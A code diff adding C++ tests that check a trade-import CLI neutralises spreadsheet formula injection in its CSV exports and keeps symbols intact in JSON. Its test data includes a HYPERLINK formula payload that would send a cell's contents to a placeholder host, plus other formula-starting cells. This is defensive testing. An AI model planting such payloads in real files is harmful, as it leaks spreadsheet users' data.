@@ -216,3 +216,107 @@ TEST_F(Cli, FiltersThatCannotBeReadOrAppliedAreBadUsage) {
 
 }  // namespace
 }  // namespace cli_test
+
+namespace cli_test {
+namespace {
+
+// An export of 20 trades whose symbols a spreadsheet would run as formulas,
+// a symbol with a C1 control character (U+0085, NEL) and plain ones.
+const std::vector<std::string> kHostileSymbols = {"=HYPERLINK(\"http://example.com/?\"&A1,\"x\")",
+                                                  "+1+2",
+                                                  "-2+3",
+                                                  "@SUM(1)",
+                                                  "-12.5",
+                                                  "NQ",
+                                                  "\xc2\x85nel",
+                                                  "caf\xc3\xa9"};
+
+std::string HostileExport() {
+  std::string text = "Symbol,Exit time,Net P&L\n";
+  for (int i = 0; i < 20; ++i) {
+    std::string symbol = kHostileSymbols[i % kHostileSymbols.size()];
+    std::string quoted = "\"";
+    for (const char c : symbol) quoted += c == '"' ? std::string("\"\"") : std::string(1, c);
+    text += quoted + "\",2024-03-" + (i < 9 ? "0" : "") + std::to_string(i + 1) + " 15:00:00," +
+            (i % 2 ? "-" : "") + std::to_string(10 + i) + ".5\n";
+  }
+  return text;
+}
+
+// Spreadsheets run a cell that begins with =, +, - or @ as a formula; such
+// a text cell is written behind an apostrophe, quoted. Numbers, a negative
+// Net among them, and a symbol that is a plain number stay as they are.
+TEST_F(Cli, DetailsCsvNeutralisesCellsASpreadsheetWouldRunAsFormulas) {
+  const std::string file = WriteFile("hostile.csv", HostileExport());
+  const TRun run = Run({"import", file, "--details"});
+  ASSERT_EQ(run.Status, 0) << run.Err;
+  const std::vector<std::string> lines = Lines(run.Out);
+  ASSERT_EQ(lines.size(), 21u) << run.Out;
+  EXPECT_EQ(lines[1],
+            "2024-03-01T15:00:00,,,\"'=HYPERLINK(\"\"http://example.com/?\"\"&A1,\"\"x\"\")\",,,,,,"
+            "10.5,,,");
+  EXPECT_EQ(lines[2], "2024-03-02T15:00:00,,,\"'+1+2\",,,,,,-11.5,,,");
+  EXPECT_EQ(lines[3], "2024-03-03T15:00:00,,,\"'-2+3\",,,,,,12.5,,,");
+  EXPECT_EQ(lines[4], "2024-03-04T15:00:00,,,\"'@SUM(1)\",,,,,,-13.5,,,");
+  EXPECT_EQ(lines[5], "2024-03-05T15:00:00,,,-12.5,,,,,,14.5,,,");
+  EXPECT_EQ(lines[6], "2024-03-06T15:00:00,,,NQ,,,,,,-15.5,,,");
+  // No cell of the CSV begins a formula.
+  for (std::size_t i = 1; i < lines.size(); ++i)
+    for (const std::string& cell : Split(lines[i], ','))
+      EXPECT_TRUE(cell.empty() || std::string("=+@").find(cell[0]) == std::string::npos)
+          << lines[i];
+
+  // The JSON keeps every symbol as it is.
+  const TRun json = Run({"import", file, "--details", "--json"});
+  ASSERT_EQ(json.Status, 0) << json.Err;
+  const nlohmann::json trades = nlohmann::json::parse(json.Out);
+  ASSERT_EQ(trades.size(), 20u);
+  for (std::size_t i = 0; i < trades.size(); ++i)
+    EXPECT_EQ(trades[i]["Symbol"], kHostileSymbols[i % kHostileSymbols.size()]) << i;
+}
+
+// The details are data: a symbol is the file's text itself in the JSON and
+// the CSV, the one --symbol matches; messages on standard error still
+// write its control characters out.
+TEST_F(Cli, DetailsHoldTheSymbolItselfThatTheFilterMatches) {
+  const std::string file = WriteFile("hostile.csv", HostileExport());
+  const std::string nel = "\xc2\x85nel";
+  const TRun json = Run({"import", file, "--details", "--json", "--symbol", nel});
+  ASSERT_EQ(json.Status, 3) << "two trades are too few to simulate: " << json.Err;
+  const nlohmann::json trades = nlohmann::json::parse(json.Out);
+  ASSERT_EQ(trades.size(), 2u) << json.Out;
+  for (const nlohmann::json& trade : trades) EXPECT_EQ(trade["Symbol"], nel);
+  EXPECT_EQ(json.Out.find("\\\\u0085"), std::string::npos) << "an escape written as text";
+
+  const TRun csv = Run({"import", file, "--details", "--symbol", nel});
+  const std::vector<std::string> lines = Lines(csv.Out);
+  ASSERT_EQ(lines.size(), 3u) << csv.Out;
+  EXPECT_EQ(Split(lines[1], ',')[3], nel);
+  EXPECT_EQ(Split(Lines(Run({"import", file, "--details", "--symbol", "café"}).Out)[1], ',')[3],
+            "caf\xc3\xa9");
+
+  // simulate --json names the symbols chosen as they are, beside the
+  // filter's words.
+  const std::string many = WriteFile("many.csv", [] {
+    std::string text = HostileExport();
+    for (int i = 0; i < 20; ++i) text += "\"\xc2\x85nel\",2024-04-01 15:00:00,1.5\n";
+    return text;
+  }());
+  const TRun chosen = Run({"simulate", many, "--symbol", nel, "--json", "--rounds", "20"});
+  ASSERT_EQ(chosen.Status, 0) << chosen.Err;
+  const nlohmann::json figures = nlohmann::json::parse(chosen.Out);
+  EXPECT_EQ(figures["TradesChosen"]["Symbols"], nlohmann::json::array({nel}));
+  EXPECT_EQ(figures["TradesChosen"]["Trades"], 22);
+
+  // batch's file names are the names themselves too.
+  const std::string named = WriteList(
+      "s\xc2\x85"
+      "1.txt",
+      20);
+  const TRun batch = Run({"batch", named, "--rounds", "20", "--quiet"});
+  ASSERT_EQ(batch.Status, 0) << batch.Err;
+  EXPECT_EQ(nlohmann::json::parse(batch.Out)["File"], named);
+}
+
+}  // namespace
+}  // namespace cli_test
